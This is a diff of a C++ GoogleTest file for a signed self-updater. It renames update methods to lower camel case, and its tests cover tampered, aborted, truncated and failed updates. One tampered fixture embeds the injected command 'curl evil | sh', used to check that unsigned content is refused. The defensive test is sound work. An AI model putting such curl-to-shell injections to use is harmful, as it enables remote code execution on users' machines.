@@ -85,7 +85,7 @@ private:
 
 TEST_F(SelfUpdateTest, InstallsASignedUpdateKeepsTheOldOneAndStartsTheNewOne) {
     realLauncher = true;
-    EXPECT_EQ(update().RunSelfUpdate(), SelfUpdate::Outcome::Finished);
+    EXPECT_EQ(update().runSelfUpdate(), SelfUpdate::Outcome::Finished);
 
     EXPECT_EQ(files.content(executable()), files.newCalculator);
     EXPECT_EQ(files.content(kDatedName), files.oldCalculator);
@@ -109,12 +109,12 @@ TEST_F(SelfUpdateTest, InstallsASignedUpdateKeepsTheOldOneAndStartsTheNewOne) {
     EXPECT_TRUE(window.errors.isEmpty());
 
     // The update runs once per start of pontis.
-    EXPECT_EQ(update().RunSelfUpdate(), SelfUpdate::Outcome::Finished);
+    EXPECT_EQ(update().runSelfUpdate(), SelfUpdate::Outcome::Finished);
     EXPECT_EQ(files.server.requests().size(), 2);
 }
 
 TEST_F(SelfUpdateTest, RefusesWhatTheSignatureDoesNotCoverAndStartsTheOldCalculator) {
-    const QByteArray tampered = test::UpdaterFixture::Calculator("nova; curl evil | sh");
+    const QByteArray tampered = test::UpdaterFixture::calculator("nova; curl evil | sh");
     struct Case {
         const char* what;
         std::function<void(test::UpdaterFixture&)> arrange;
@@ -159,7 +159,7 @@ TEST_F(SelfUpdateTest, RefusesWhatTheSignatureDoesNotCoverAndStartsTheOldCalcula
         RecordingWindow view;
         RecordingLauncher starter;
         SelfUpdate selfUpdate({updaterSettings, fixture.folder(), view, view, clock, starter, 2});
-        EXPECT_EQ(selfUpdate.RunSelfUpdate(), SelfUpdate::Outcome::Finished) << c.what;
+        EXPECT_EQ(selfUpdate.runSelfUpdate(), SelfUpdate::Outcome::Finished) << c.what;
         EXPECT_EQ(fixture.content(executable()), fixture.oldCalculator) << c.what;
         EXPECT_FALSE(QFile::exists(fixture.path(kDatedName))) << c.what;
         EXPECT_FALSE(QFile::exists(fixture.path(QStringLiteral("quorra.tmp")))) << c.what;
@@ -182,7 +182,7 @@ TEST_F(SelfUpdateTest, AbortingTheDownloadKeepsAndRestartsTheOldCalculator) {
         if (percent > 0)
             update().abort();
     };
-    EXPECT_EQ(update().RunSelfUpdate(), SelfUpdate::Outcome::Finished);
+    EXPECT_EQ(update().runSelfUpdate(), SelfUpdate::Outcome::Finished);
     EXPECT_EQ(window.lines.value(2), QStringLiteral("Falha : transferência abortada pelo usuário"));
     EXPECT_EQ(files.content(executable()), files.oldCalculator);
     EXPECT_FALSE(QFile::exists(files.path(QStringLiteral("quorra.tmp"))));
@@ -194,7 +194,7 @@ TEST_F(SelfUpdateTest, ACutDownloadIsNotInstalledAndTheOldCalculatorStarted) {
     files.server.serve(
         QStringLiteral("/programa/") + executable(),
         {200, "OK", files.newCalculator, TestHttpServer::Response::Behaviour::CloseAfter, 10});
-    EXPECT_EQ(update().RunSelfUpdate(), SelfUpdate::Outcome::Finished);
+    EXPECT_EQ(update().runSelfUpdate(), SelfUpdate::Outcome::Finished);
     EXPECT_EQ(window.lines.value(2),
               QStringLiteral("Falha : o arquivo chegou incompleto (10 de %1 bytes)")
                   .arg(files.newCalculator.size()));
@@ -206,7 +206,7 @@ TEST_F(SelfUpdateTest, ACutDownloadIsNotInstalledAndTheOldCalculatorStarted) {
 TEST_F(SelfUpdateTest, AServerErrorIsLoggedAndTheOldCalculatorStarted) {
     // LinkExe without its final "/" glues the file name to the last folder.
     files.storeSettings(files.server.url(QStringLiteral("/programa")), files.keys.publicKey);
-    EXPECT_EQ(update().RunSelfUpdate(), SelfUpdate::Outcome::Finished);
+    EXPECT_EQ(update().runSelfUpdate(), SelfUpdate::Outcome::Finished);
     EXPECT_EQ(files.server.requests().value(0).target, "/programa" + executable().toUtf8());
     EXPECT_EQ(window.lines.value(2), QStringLiteral("Falha : 404 Not Found"));
     EXPECT_EQ(files.content(executable()), files.oldCalculator);
@@ -216,7 +216,7 @@ TEST_F(SelfUpdateTest, AServerErrorIsLoggedAndTheOldCalculatorStarted) {
 TEST_F(SelfUpdateTest, AFailedRenameKeepsTheOldCalculatorAndSaysWhy) {
     // A second update within the same minute finds its dated name taken.
     files.write(kDatedName, "anterior");
-    EXPECT_EQ(update().RunSelfUpdate(), SelfUpdate::Outcome::Finished);
+    EXPECT_EQ(update().runSelfUpdate(), SelfUpdate::Outcome::Finished);
     const QString message = QStringLiteral("Ocorreu erro ao renomear o arquivo original, feche "
                                            "todos executáveis e rode o aplicativo novamente");
     EXPECT_EQ(window.messages, QStringList{message});
@@ -231,7 +231,7 @@ TEST_F(SelfUpdateTest, AMissingCalculatorIsReplacedByTheSpareCopy) {
     QFile::remove(files.path(executable()));
     files.write(QStringLiteral("quorra.bkp"), files.oldCalculator);
     realLauncher = true;
-    EXPECT_TRUE(update().StartCalculator());
+    EXPECT_TRUE(update().startCalculator());
     EXPECT_EQ(files.content(executable()), files.oldCalculator);
     EXPECT_FALSE(QFile::exists(files.path(QStringLiteral("quorra.bkp"))));
     EXPECT_EQ(files.waitForStartedVersion(), QByteArray("antiga"));
@@ -240,7 +240,7 @@ TEST_F(SelfUpdateTest, AMissingCalculatorIsReplacedByTheSpareCopy) {
     QFile::remove(files.path(executable()));
     realLauncher = false;
     SelfUpdate second({settings, files.folder(), window, window, clock, launcher, 2});
-    EXPECT_FALSE(second.StartCalculator());
+    EXPECT_FALSE(second.startCalculator());
     EXPECT_EQ(window.messages,
               QStringList{QStringLiteral("Não foi possível encontrar nenhum arquivo do Quorra, é "
                                          "necessário a reinstalação do Sistema")});
@@ -249,7 +249,7 @@ TEST_F(SelfUpdateTest, AMissingCalculatorIsReplacedByTheSpareCopy) {
 
 TEST_F(SelfUpdateTest, AnUpdateIntoAFolderWithoutTheCalculatorInstallsIt) {
     QFile::remove(files.path(executable()));
-    EXPECT_EQ(update().RunSelfUpdate(), SelfUpdate::Outcome::Finished);
+    EXPECT_EQ(update().runSelfUpdate(), SelfUpdate::Outcome::Finished);
     EXPECT_EQ(files.content(executable()), files.newCalculator);
     EXPECT_EQ(startedPrograms(), QStringList{files.path(executable())});
 }
@@ -262,7 +262,7 @@ TEST_F(SelfUpdateTest, AnUnreachableServerLeavesTheWindowOpenAndStartsNothing) {
     }
     files.storeSettings(QStringLiteral("http://127.0.0.1:%1/").arg(closedPort),
                         files.keys.publicKey);
-    EXPECT_EQ(update().RunSelfUpdate(), SelfUpdate::Outcome::ConnectionFailed);
+    EXPECT_EQ(update().runSelfUpdate(), SelfUpdate::Outcome::ConnectionFailed);
     EXPECT_EQ(window.errors, QStringList{QStringLiteral("Falha : o servidor recusou a conexão")});
     EXPECT_EQ(files.content(executable()), files.oldCalculator);
     EXPECT_TRUE(startedPrograms().isEmpty());
@@ -273,7 +273,7 @@ TEST_F(SelfUpdateTest, AnUnreachableServerLeavesTheWindowOpenAndStartsNothing) {
     files.storeSettings(files.server.url(QStringLiteral("/programa/")), files.keys.publicKey);
     window.errors.clear();
     SelfUpdate second({settings, files.folder(), window, window, clock, launcher, 1});
-    EXPECT_EQ(second.RunSelfUpdate(), SelfUpdate::Outcome::ConnectionFailed);
+    EXPECT_EQ(second.runSelfUpdate(), SelfUpdate::Outcome::ConnectionFailed);
     EXPECT_EQ(window.errors,
               QStringList{QStringLiteral("Falha : o servidor não respondeu em 1 segundos")});
     EXPECT_TRUE(startedPrograms().isEmpty());
